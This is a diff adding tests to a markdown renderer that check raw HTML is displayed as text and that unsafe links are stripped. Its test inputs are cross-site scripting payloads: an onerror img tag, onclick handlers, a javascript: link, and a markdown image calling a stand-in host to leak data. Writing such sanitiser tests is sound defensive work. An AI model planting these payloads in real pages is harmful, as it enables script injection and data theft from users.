@@ -28,4 +28,29 @@ describe('renderMarkdown', () => {
 		const html = renderMarkdown('<div style="color:red" onclick="x()">kept <b>text</b></div>');
 		expect(html).toContain('<div>kept <b>text</b></div>');
 	});
+
+	describe('with markup shown as text', () => {
+		const render = (text: string) => renderMarkdown(text, { markupAsText: true });
+
+		// What a reader sees: the text of the rendered HTML, and the elements in it.
+		const shown = (html: string) => new DOMParser().parseFromString(html, 'text/html').body;
+
+		it.each([
+			['a block element with a handler', '<img src=x onerror="alert(1)">'],
+			['inline markup in a sentence', 'a <b onclick="x()">b</b> c'],
+			['an image that would call out', '![x](https://evil.example/leak?d=1)']
+		])('shows %s as its source', (_name, input) => {
+			const body = shown(render(input));
+			expect(body.textContent?.trim()).toBe(input);
+			expect(body.querySelectorAll('img, b, [onerror], [onclick]')).toHaveLength(0);
+		});
+
+		it('still formats the markdown around it and drops unsafe links', () => {
+			const html = render('**Risk** <i>x</i>\n\n- one\n\n[a](javascript:alert(1)) [b](https://example.com/)');
+			expect(html).toContain('<strong>Risk</strong> &lt;i&gt;x&lt;/i&gt;');
+			expect(html).toContain('<li>one</li>');
+			expect(html).not.toMatch(/javascript:/i);
+			expect(html).toContain('<a href="https://example.com/">b</a>');
+		});
+	});
 });
